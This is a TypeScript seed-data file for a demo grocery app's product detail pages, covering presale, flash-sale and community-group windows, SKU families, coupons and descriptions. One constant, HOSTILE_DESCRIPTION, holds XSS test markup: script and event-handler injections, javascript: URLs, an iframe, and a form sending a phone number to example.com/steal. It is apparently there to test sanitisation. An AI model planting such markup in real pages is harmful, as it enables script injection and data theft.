/**
 * What a product's detail page shows beyond its list record: pictures, the part of its kind with
 * times relative to the demo clock, stock and sale state, full-cut tiers, the gift-coupon activity,
 * SKUs, reviews, the description and the recommendation stars. Every product of the catalogue has
 * a detail made from its list record; the products seeded here (ids from 80001, not listed
 * anywhere) carry the kinds and edge cases of the detail page. Deterministic.
 */
import { IMG } from '../core/images'
import type { DemoProduct } from './home'
import { INTRO_HEAD, INTRO_TAIL } from './stores'

const HOUR = 3600
const DAY = 24 * HOUR

/** A time of a kind's part, in seconds from the moment the detail is answered. */
export interface Window {
  /** seconds until the start (negative: started that long ago) */
  startsIn: number
  /** seconds until the end */
  endsIn: number
}

export interface PresaleSeed extends Window {
  presaleStatus: 1 | 2
  pickupDesc: string
  arrivalDate: string
}

export interface FlashSeed {
  endsIn: number
  flashInfo: string
}

export interface CommunityTagSeed extends Window {
  activityStatus: 1 | 2
  communityDeliveryInfo: string
}

export interface MarketingSeed {
  isPurchaseProduct: boolean
  purchaseSummary: string
  purchaseRules: string
  purchaseInfo: { title: string; content: string[] }[]
}

/** The detail of one product, beyond its list record; what is missing follows from the record. */
export interface DetailSeed {
  /** carousel pictures (marked names); missing: three views of the product picture */
  imgUrls?: string[]
  memo?: string
  isReturnable?: boolean
  /** "0" not for sale, "" no way to buy, anything else for sale; "1" when missing */
  purchaseStatus?: string
  /** [full, cut] in yuan */
  fullcut?: [number, number][]
  marketing?: MarketingSeed
  /** the SKU family the product belongs to (product ids, the product among them) */
  family?: number[]
  /** the SKU's name in its family's picker */
  specName?: string
  /** a detail whose review number and rows differ from the product's reviews (data/reviews.ts) */
  reviews?: { count: number; rows: number }
  /** the description, a whole HTML document as the back end stores it */
  summary?: string
  recommendLevel?: number
  /** null: a type-2 product without its part */
  presale?: PresaleSeed | null
  /** null: a type-3 product without its part */
  flash?: FlashSeed | null
  /** null: a type-7 product without its part */
  communityTag?: CommunityTagSeed | null
  /** sales text as shown */
  totalSales?: string
}

/** A seeded product with its detail, the area it is sold in and its seller. */
export interface SeededDetail {
  product: DemoProduct
  areaId: number
  storeId?: number
  detail: DetailSeed
}

/** The description as the back end stores it: the fixed document head and tail around the body. */
export function descriptionDocument(body: string): string {
  return INTRO_HEAD + body + INTRO_TAIL
}

/** A description with markup that must never run or lead anywhere once shown. */
export const HOSTILE_DESCRIPTION = descriptionDocument(
  [
    '<p>纯牛奶，每100ml含3.2g乳蛋白。</p>',
    '<script>window.__lxPwned = 1</script>',
    '<img src="x" onerror="window.__lxPwned = 2">',
    '<p><a href="javascript:window.__lxPwned = 3">领取优惠</a></p>',
    '<style>body { display: none }</style>',
    '<iframe src="javascript:window.top.__lxPwned = 4"></iframe>',
    '<form action="https://example.com/steal"><input name="phone" value="13800000001"><button>提交</button></form>',
    `<p onclick="window.__lxPwned = 5"><img src="${IMG}detail/milk_1.png"></p>`,
  ].join(''),
)

/** The usual description of a product: a few lines and pictures inside the fixed head and tail. */
export function defaultDescription(product: DemoProduct): string {
  const picture = product.imgUrl.replace(/\.png$/, '')
  return descriptionDocument(
    `<p><b>${product.productName}</b> ${product.productSpec}</p>` +
      '<p>产地直采，冷链配送，到手新鲜。收到商品如有破损，请于24小时内联系客服。</p>' +
      `<p><img src="${picture}_detail_1.png"></p><p><img src="${picture}_detail_2.png"></p>`,
  )
}

const GIFT_COUPON: MarketingSeed = {
  isPurchaseProduct: true,
  purchaseSummary: '购买即送10元无门槛券',
  purchaseRules: '活动期间购买本商品，订单完成后赠送10元无门槛优惠券一张，每单限送一张。',
  purchaseInfo: [
    { title: '赠券说明', content: ['优惠券将在订单完成后发放至“我的优惠券”', '有效期7天，全场通用'] },
    { title: '注意事项', content: ['退货后赠券将被收回'] },
  ],
}

function product(
  productId: number,
  productType: number,
  productName: string,
  productSpec: string,
  curPrice: number,
  originalPrice: number,
  memberPrice: number,
  stock: number,
  picture: string,
  storeName = '鲜丰水果',
): DemoProduct {
  return {
    productId,
    productType,
    imgUrl: `${IMG}product/${picture}.png`,
    productName,
    productSpec,
    storeName,
    tagsName: [],
    curPrice,
    originalPrice,
    memberPrice,
    addToCart: 1,
    totalSales: 100 + (productId % 97) * 13,
    stock,
  }
}

const KIWI_FAMILY = [80011, 80012, 80013]
/** The listed product with sizes: the first apples of 岚溪优购·武林店's 新鲜水果 (data/browse.ts), with two bigger boxes in no list. */
export const LISTED_SKU_ID = 401050
const APPLE_FAMILY = [LISTED_SKU_ID, 80014, 80015]
export const LISTED_SKU_DETAIL: DetailSeed = { family: APPLE_FAMILY, specName: '5斤装' }
const SHOP = { areaId: 101, storeId: 501 }
const COMMUNITY = { areaId: 201 }

/** The products of the detail page's kinds and edge cases. */
export function seededDetails(): SeededDetail[] {
  return [
    {
      ...SHOP,
      product: product(80001, 1, '阳光玫瑰葡萄', '精品礼盒 2kg', 89, 109, 79, 120, 'grape_1'),
      detail: {
        imgUrls: [`${IMG}product/grape_1.png`, `${IMG}product/grape_2.png`, `${IMG}product/grape_3.png`, `${IMG}product/grape_4.png`],
        memo: '会员专享价，每人限购3件',
        fullcut: [
          [99, 10],
          [199, 30],
        ],
        marketing: GIFT_COUPON,
        recommendLevel: 5,
      },
    },
    {
      ...SHOP,
      product: product(80002, 1, '五常稻花香大米', '5kg', 69.9, 69.9, 0, 200, 'rice_1'),
      // no review on show although rows come, and a description without the fixed head
      detail: { reviews: { count: 0, rows: 2 }, summary: '<p>五常核心产区，当季新米。</p></body></html>', recommendLevel: 4 },
    },
    {
      ...SHOP,
      product: product(80003, 2, '阳澄湖大闸蟹', '公4两 母3两 8只', 298, 398, 0, 60, 'crab_1'),
      detail: {
        presale: {
          presaleStatus: 1,
          startsIn: 2 * DAY + 3 * HOUR,
          endsIn: 5 * DAY + 3 * HOUR,
          pickupDesc: '预售商品，到货后可到店自提或配送上门',
          arrivalDate: '预售结束后3天内发货',
        },
      },
    },
    {
      ...SHOP,
      product: product(80004, 2, '赣南脐橙', '预售 10斤', 59.9, 79.9, 0, 300, 'orange_1'),
      detail: {
        presale: {
          presaleStatus: 2,
          startsIn: -DAY,
          endsIn: 4 * DAY + 5 * HOUR,
          pickupDesc: '果园现摘，预售期结束统一发货',
          arrivalDate: '12月20日起陆续发货',
        },
      },
    },
    { ...SHOP, product: product(80005, 2, '海南贵妃芒', '预售 5斤', 49, 59, 0, 80, 'mango_1'), detail: { presale: null } },
    {
      ...SHOP,
      product: product(80006, 3, '智利车厘子', 'JJ级 2斤', 99, 158, 0, 45, 'cherry_1'),
      detail: { flash: { endsIn: 49 * HOUR, flashInfo: '限时闪购，每人限购5件' } },
    },
    {
      ...SHOP,
      product: product(80007, 3, '丹东草莓', '1kg', 39.9, 39.9, 0, 18, 'strawberry_1'),
      detail: { flash: { endsIn: 10 * 60, flashInfo: '最后10分钟，手慢无' } },
    },
    {
      ...COMMUNITY,
      product: {
        ...product(80008, 7, '社区团购·土鸡蛋', '30枚', 29.9, 39.9, 0, 100, 'eggs_1', '文三社区团购'),
        communityTagProduct: { communityTagProductId: 9801, communityTagIcon: `${IMG}community/tag_icon.png` },
      },
      detail: {
        communityTag: { activityStatus: 1, startsIn: 5 * HOUR, endsIn: 29 * HOUR, communityDeliveryInfo: '活动结束次日18点前送达自提点' },
      },
    },
    {
      ...COMMUNITY,
      product: {
        ...product(80009, 7, '社区团购·有机蔬菜包', '3kg', 39.9, 49.9, 0, 100, 'broccoli_1', '文三社区团购'),
        communityTagProduct: { communityTagProductId: 9802, communityTagIcon: `${IMG}community/tag_icon.png` },
      },
      detail: {
        communityTag: { activityStatus: 2, startsIn: -3 * HOUR, endsIn: 9 * HOUR, communityDeliveryInfo: '今日下单，明日18点前到自提点' },
      },
    },
    {
      ...SHOP,
      product: product(80011, 1, '新西兰佳沛奇异果', '12粒装', 69.9, 89.9, 0, 50, 'kiwi_1'),
      detail: { family: KIWI_FAMILY, specName: '12粒装' },
    },
    {
      ...SHOP,
      product: product(80012, 1, '新西兰佳沛奇异果', '24粒装', 129, 169, 0, 30, 'kiwi_2'),
      detail: { family: KIWI_FAMILY, specName: '24粒装' },
    },
    {
      ...SHOP,
      product: product(80013, 1, '新西兰佳沛奇异果', '36粒礼盒', 189, 239, 0, 0, 'kiwi_3'),
      detail: { family: KIWI_FAMILY, specName: '36粒礼盒' },
    },
    {
      areaId: 101,
      product: product(80014, 1, '烟台红富士苹果', '10斤装', 56.8, 69.9, 0, 40, 'apple_2', '岚溪优购·武林店'),
      detail: { family: APPLE_FAMILY, specName: '10斤装' },
    },
    {
      areaId: 101,
      product: product(80015, 1, '烟台红富士苹果', '15斤礼盒', 79.9, 99, 0, 12, 'apple_3', '岚溪优购·武林店'),
      detail: { family: APPLE_FAMILY, specName: '15斤礼盒' },
    },
    { ...SHOP, product: product(80021, 1, '麒麟西瓜', '单果约4kg', 36.8, 36.8, 0, 0, 'watermelon_1'), detail: {} },
    { ...SHOP, product: product(80022, 1, '舟山带鱼', '中段 1kg', 58.8, 68.8, 0, 15, 'fish_1'), detail: { isReturnable: false } },
    { ...SHOP, product: product(80023, 1, '厄瓜多尔白虾', '1.8kg盒装', 119, 139, 0, 16, 'shrimp_1'), detail: {} },
    { ...SHOP, product: product(80024, 1, '内蒙古羊排', '1kg', 118, 138, 0, 40, 'lamb_1'), detail: { purchaseStatus: '0' } },
    { ...SHOP, product: product(80025, 1, '西湖龙井', '明前特级 100g', 268, 328, 0, 40, 'tea_1'), detail: { purchaseStatus: '' } },
    {
      ...SHOP,
      product: product(80026, 1, '农夫山泉', '550ml*24瓶', 32.9, 32.9, 0, 500, 'water_1'),
      detail: { imgUrls: [], summary: '', recommendLevel: -2 },
    },
    {
      ...SHOP,
      product: product(80027, 1, '蒙牛纯牛奶', '250ml*24盒', 62.9, 69.9, 0, 200, 'milk_1'),
      detail: { summary: HOSTILE_DESCRIPTION, recommendLevel: 8 },
    },
  ]
}

/** The part of a kind for the products of the lists, by type: running, ending some hours ahead. */
export function listDetail(p: DemoProduct, hoursLeft?: number): DetailSeed {
  const spread = (p.productId % 5) * HOUR
  switch (p.productType) {
    case 2:
      return {
        presale: {
          presaleStatus: 2,
          startsIn: -DAY,
          endsIn: 2 * DAY + spread,
          pickupDesc: '预售商品，到货后可到店自提或配送上门',
          arrivalDate: '预售结束后3天内发货',
        },
      }
    case 3:
      return { flash: { endsIn: 3 * HOUR + spread, flashInfo: '限时闪购，每人限购5件' } }
    case 7:
      return {
        communityTag: {
          activityStatus: 2,
          startsIn: -2 * HOUR,
          endsIn: (hoursLeft ?? 9) * HOUR,
          communityDeliveryInfo: '今日下单，明日18点前到自提点',
        },
      }
    default:
      return {}
  }
}
